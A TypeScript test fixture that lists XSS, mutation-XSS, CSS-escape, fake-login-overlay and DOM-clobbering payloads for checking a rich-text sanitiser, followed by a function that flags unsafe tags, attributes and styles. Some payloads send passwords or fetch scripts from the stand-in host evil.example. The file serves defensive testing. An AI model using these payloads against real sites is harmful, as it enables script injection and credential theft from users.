// Script-injection and phishing payloads for every rich-text view: the well-known public classes
// (event handlers, script and URL schemes with their obfuscations, parser and namespace confusion,
// style that escapes its box, borrowed app classes, forms and inputs, named-property clobbering).
// A payload that runs calls alert() or xss(); the checks are the same for all of them.

export interface Vector {
  /**
   * Names the group a payload comes from, so that a failing check can be traced to its class. It
   * does not change how the payload is judged.
   */
  kind: 'handler' | 'scheme' | 'parser' | 'style' | 'phishing' | 'clobber'
  html: string
}

/**
 * The .example domain is reserved and belongs to nobody, so a payload that did load something
 * would reach no real site.
 */
const EVIL = 'https://evil.example'

/**
 * The same few handlers are repeated with different spelling: mixed case, a slash or line break
 * instead of a blank, character references inside the value, a tag left open. Many need no action
 * by the user, since an error, a load or autofocus sets them off.
 */
const handlers: string[] = [
  '<img src=x onerror=alert(1)>',
  '<IMG SRC=x OnErRoR=alert(1)>',
  '<img src=x onerror=&#97;lert(1)>',
  '<img/src=x/onerror=alert(1)>',
  '<img src=x:alert(alt) onerror=eval(src) alt=1>',
  '<img src=x onerror=alert&#40;1&#41;>',
  '<img src=x onerror=alert(1)//',
  '<img src="x"\nonerror=alert(1)>',
  '<img src=x onerror\t=alert(1)>',
  '<img src="x`" onerror=alert(1)>',
  '<body onload=alert(1)>',
  '<body onpageshow=alert(1)>',
  '<svg onload=alert(1)>',
  '<svg/onload=xss()>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set onbegin=alert(1) attributename=x to=1>',
  '<details open ontoggle=alert(1)>x</details>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)></select>',
  '<textarea autofocus onfocus=alert(1)></textarea>',
  '<keygen autofocus onfocus=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<div onmouseover=alert(1) style="width:100%;height:100%">x</div>',
  '<div style="animation-name:spin;animation-duration:1s" onanimationstart=alert(1)>x</div>',
  '<p onpointerenter=alert(1)>x</p>',
  '<a onclick=alert(1)>x</a>',
  '<iframe onload=alert(1)></iframe>',
  '<object data=x onerror=alert(1)></object>',
  '<style onload=alert(1)></style>',
  '<link rel=stylesheet href=x onerror=alert(1)>',
  '<x contenteditable onblur=alert(1)>x</x>',
  '<div draggable=true ondragstart=alert(1)>x</div>',
  '<p onfocusin=alert(1) tabindex=0 autofocus>x</p>',
]

/**
 * '\t' in these strings is a real tab by the time the HTML is parsed, while '&#x09;' is left for
 * the HTML parser to turn into one. Both have to end up recognised as the same scheme. Some
 * entries run nothing and only lead out of the text, such as the tel: and intent: links.
 */
const schemes: string[] = [
  '<script>alert(1)</script>',
  `<SCRIPT SRC=${EVIL}/x.js></SCRIPT>`,
  '<script>alert(1)</script',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<script/src="data:,alert(1)"></script>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="java\tscript:alert(1)">x</a>',
  '<a href="java&#x09;script:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="&#x6A;avascript:alert(1)">x</a>',
  '<a href="javascript&colon;alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="//evil.example/">x</a>',
  '<a href="/#/pages/mine/mine">x</a>',
  '<a href="file:///etc/passwd">x</a>',
  '<a href="intent://scan/#Intent;scheme=zxing;end">x</a>',
  '<a href="tel:+864000000000">x</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
  '<embed src="javascript:alert(1)">',
  '<object data="javascript:alert(1)"></object>',
  '<img src="javascript:alert(1)">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<img src="data:text/html,<script>alert(1)</script>">',
  '<img srcset="javascript:alert(1) 1x">',
  '<video poster=javascript:alert(1)></video>',
  '<math href="javascript:alert(1)">x</math>',
  '<svg><a xlink:href="javascript:alert(1)"><text y=20>x</text></a></svg>',
  '<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCcgeG1sbnM9J2h0dHA6Ly93d3cudzMub3JnLzIwMDAvc3ZnJz48aW1hZ2UgaHJlZj0neCcgb25lcnJvcj0nYWxlcnQoMSknLz48L3N2Zz4=#x"/></svg>',
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  `<base href="${EVIL}/">`,
]

const parser: string[] = [
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<title><img src=x onerror=alert(1)></title>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<noembed><img src=x onerror=alert(1)></noembed>',
  '<template><img src=x onerror=alert(1)></template>',
  '<!--<img src=x onerror=alert(1)>-->',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<a href="https://ok.example/" title="&quot;><img src=x onerror=alert(1)>">x</a>',
  '<div title="</div><img src=x onerror=alert(1)>">x</div>',
  '<? foo="><script>alert(1)</script>">',
  '<!DOCTYPE html><html><head><script>alert(1)</script></head></html>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<select><template><img src=x onerror=alert(1)></template></select>',
  '<plaintext><img src=x onerror=alert(1)>',
  '<iframe><img src=x onerror=alert(1)></iframe>',
  '<table><caption><svg><style><img src=x onerror=alert(1)></style></svg></caption></table>',
  '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></math>',
  '<div><svg><desc><img src=x onerror=alert(1)></desc></svg></div>',
  '<a href="https://ok.example/"><a href="javascript:alert(1)">x</a></a>',
  '<img src=x onerror=alert(1)\u0000>',
  '<img src=x o\u0000nerror=alert(1)>',
]

/**
 * These need no script: they cover or shift parts of the page, or fetch something from outside
 * through CSS. The doubled backslash in one entry yields a single one, so a CSS escape reaches the
 * style parser and the word 'url(' never appears in the text.
 */
const style: string[] = [
  `<style>@import '${EVIL}/x.css';</style>`,
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="width: expression(alert(1))">x</div>',
  `<div style="-moz-binding:url(${EVIL}/x.xml#x)">x</div>`,
  `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff"><a href="${EVIL}/login">请重新登录</a></div>`,
  '<div style="position:absolute;top:-500px;left:0">x</div>',
  '<div style="position:sticky;top:0">x</div>',
  '<div style="POSITION : FIXED; INSET: 0">x</div>',
  '<div style="position:fixed !important;inset:0">x</div>',
  '<div style="transform:translateY(-300px) scale(10)">x</div>',
  '<div style="z-index:2147483647;position:relative">x</div>',
  '<div style="margin-top:-1000px">x</div>',
  '<div style="width:100vw;height:100vh">x</div>',
  `<div style="background-image:url(${EVIL}/track.png)">x</div>`,
  `<div style='background:url("${EVIL}/x.png")'>x</div>`,
  `<div style="background:u\\72 l(${EVIL}/x)">x</div>`,
  `<div style="background:image-set('${EVIL}/x.png' 1x)">x</div>`,
  `<p style="content:url(${EVIL}/x)">x</p>`,
  `<div style="cursor:url(${EVIL}/c.cur),auto">x</div>`,
  `<ul style="list-style:url(${EVIL}/x)"><li>x</li></ul>`,
  `<div style="border-image:url(${EVIL}/b.png) 30 round">x</div>`,
  '<div style="clip-path:inset(0);position:fixed;inset:0">x</div>',
  '<div style="translate:0 -400px">x</div>',
  '<div style="--x:fixed;position:var(--x);inset:0">x</div>',
]

/**
 * Nothing here has to run. The entries imitate the app's own overlays and messages through its
 * class names, ask for a password, or send the reader elsewhere by a form, a link target or an
 * image map.
 */
const phishing: string[] = [
  '<div class="van-overlay">x</div>',
  '<div class="nav-bar">登录已过期</div>',
  '<div class="van-popup van-popup--center van-toast" style="display:block">请重新登录</div>',
  '<dialog open>请输入密码</dialog>',
  '<div popover id=p>x</div>',
  `<form action="${EVIL}/steal"><input type=password name=password><button>登录</button></form>`,
  '<input type=password placeholder=密码>',
  '<label>密码<input name=p></label>',
  `<a href="${EVIL}/" target="_top">x</a>`,
  `<a href="${EVIL}/" target="_blank" rel="opener">x</a>`,
  `<a href="${EVIL}/" ping="${EVIL}/ping">x</a>`,
  `<img src=x usemap=#m><map name=m><area shape=rect coords=0,0,999,999 href="${EVIL}/"></map>`,
  '<img src=x usemap=#m2><map name=m2><area shape=default href="javascript:alert(1)"></map>',
  `<button formaction="${EVIL}/" form=f>提交</button>`,
  `<isindex action="${EVIL}/" prompt="请输入密码">`,
]

/**
 * Browsers expose elements with certain ids and names as properties of window or document, where
 * they can hide what the app's code expects to find. That is why inspectBox demands a prefix on
 * both attributes.
 */
const clobber: string[] = [
  '<img name=getElementById>',
  `<a id=location href="${EVIL}/">x</a>`,
  '<img name=cookie>',
  `<a id=defaultView></a><a id=defaultView name=location href="${EVIL}/">x</a>`,
  '<div id=config>x</div>',
  '<img id=__VUE__ name=__VUE_PROD_DEVTOOLS__>',
  '<embed name=alert>',
]

/**
 * 'as const' keeps each kind a literal type; without it the mapped objects would carry a plain
 * string and not fit Vector.
 */
const table: Vector[] = [
  ...handlers.map((html) => ({ kind: 'handler' as const, html })),
  ...schemes.map((html) => ({ kind: 'scheme' as const, html })),
  ...parser.map((html) => ({ kind: 'parser' as const, html })),
  ...style.map((html) => ({ kind: 'style' as const, html })),
  ...phishing.map((html) => ({ kind: 'phishing' as const, html })),
  ...clobber.map((html) => ({ kind: 'clobber' as const, html })),
]

/**
 * The readonly type keeps one test from adding to or reordering the list that the others share.
 */
export const VECTORS: readonly Vector[] = table

/** What every sanitised rendering must hold to (run over the rendered box, in a browser or a DOM). */
export const RULES = {
  tags: ['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'style', 'link', 'meta', 'base', 'svg', 'math', 'dialog', 'map', 'area', 'template', 'noscript', 'label'],
  /** positions that take an element out of its box */
  positions: ['fixed', 'absolute', 'sticky'],
} as const

/**
 * The faults of one rendered rich-text box (empty when it is harmless). Self-contained, so that
 * a browser test can hand it to the page as it stands.
 */
export function inspectBox(box: Element, rules: { tags: readonly string[]; positions: readonly string[] }): string[] {
  // One element can add several entries, as duplicates are not removed: '<input autofocus
  // onfocus=alert(1)>' left as it is gives one for the tag and one for each of the two attributes.
  const faults: string[] = []
  const outer = box.getBoundingClientRect()
  // Null for a document that is not shown in a window, such as one made by DOMParser. The checks
  // on computed style are then skipped, while those on tags and attributes still run.
  const view = box.ownerDocument.defaultView
  // Covers the descendants only; the box itself belongs to the app and may carry classes and
  // positioning.
  for (const el of Array.from(box.querySelectorAll('*'))) {
    // HTML elements report their tag name in capitals, while the rules are written in small
    // letters.
    const tag = el.tagName.toLowerCase()
    if (rules.tags.includes(tag)) faults.push(`<${tag}>`)
    for (const a of Array.from(el.attributes)) {
      // blanks and control characters that a browser skips inside a scheme
      const v = Array.from(a.value).filter((c) => c.charCodeAt(0) > 32).join('').toLowerCase()
      if (/^on/i.test(a.name)) faults.push(`${tag}[${a.name}]`)
      // For these names the mere presence is a fault, whatever the value. Even a harmless class is
      // reported, because it could pick up the app's own styling.
      if (['class', 'target', 'formaction', 'action', 'srcset', 'ping', 'popover', 'autofocus', 'contenteditable', 'background', 'poster'].includes(a.name)) faults.push(`${tag}[${a.name}]`)
      // 'user-content-top' passes and 'location' is reported. The raw value is compared, so the
      // prefix must match in case as well.
      if ((a.name === 'id' || a.name === 'name') && !a.value.startsWith('user-content-')) faults.push(`${tag}[${a.name}=${a.value}]`)
      // Relative links fail too: '/#/pages/mine/mine' has no http or https scheme and would lead
      // into the app's own pages.
      if (a.name === 'href' && !/^https?:/.test(v)) faults.push(`${tag}[href=${a.value}]`)
      // Embedded pictures are limited to bitmap types in base64, which leaves out SVG, a format
      // that can contain script. A relative source such as 'x' is reported as well.
      if (a.name === 'src' && !/^(https?:|data:image\/(png|jpe?g|gif|webp|bmp);base64,)/.test(v)) faults.push(`${tag}[src=${a.value}]`)
      // Applies to every attribute, including ones without a rule of their own, so a bad href
      // appears twice in the result.
      if (/javascript:|vbscript:|data:text/.test(v)) faults.push(`${tag}[${a.name}=${a.value}]`)
      // Searches the style text for bare fragments and is strict on purpose of safety margins:
      // 'background-position' counts as 'position'.
      if (a.name === 'style' && /url\(|expression|position|transform|translate|z-index|inset|image-set|var\(/i.test(a.value)) faults.push(`${tag}[style=${a.value}]`)
    }
    if (view && typeof view.getComputedStyle === 'function') {
      // Sees what the text search above can't, such as a position that comes from a stylesheet or
      // a 'url(' written with a CSS escape, because the browser has resolved both by now.
      const cs = view.getComputedStyle(el)
      if (rules.positions.includes(cs.position)) faults.push(`${tag} position ${cs.position}`)
      // A DOM without full CSS support may give undefined or an empty string here; neither is
      // taken as a background.
      if (cs.backgroundImage && cs.backgroundImage !== 'none' && cs.backgroundImage !== '') faults.push(`${tag} background ${cs.backgroundImage}`)
      if (cs.transform && cs.transform !== 'none' && cs.transform !== '') faults.push(`${tag} transform ${cs.transform}`)
    }
    const r = el.getBoundingClientRect()
    // Works only where there is layout: without it all sizes are 0 and the check is skipped. One
    // pixel of tolerance absorbs rounding, so with the box at top 100 an element at 99 passes and
    // one at 98 is reported. Content reaching past the right or lower edge is not reported here.
    if (outer.width > 0 && r.width > 0 && (r.top < outer.top - 1 || r.left < outer.left - 1)) faults.push(`${tag} drawn above or left of its box`)
  }
  return faults
}
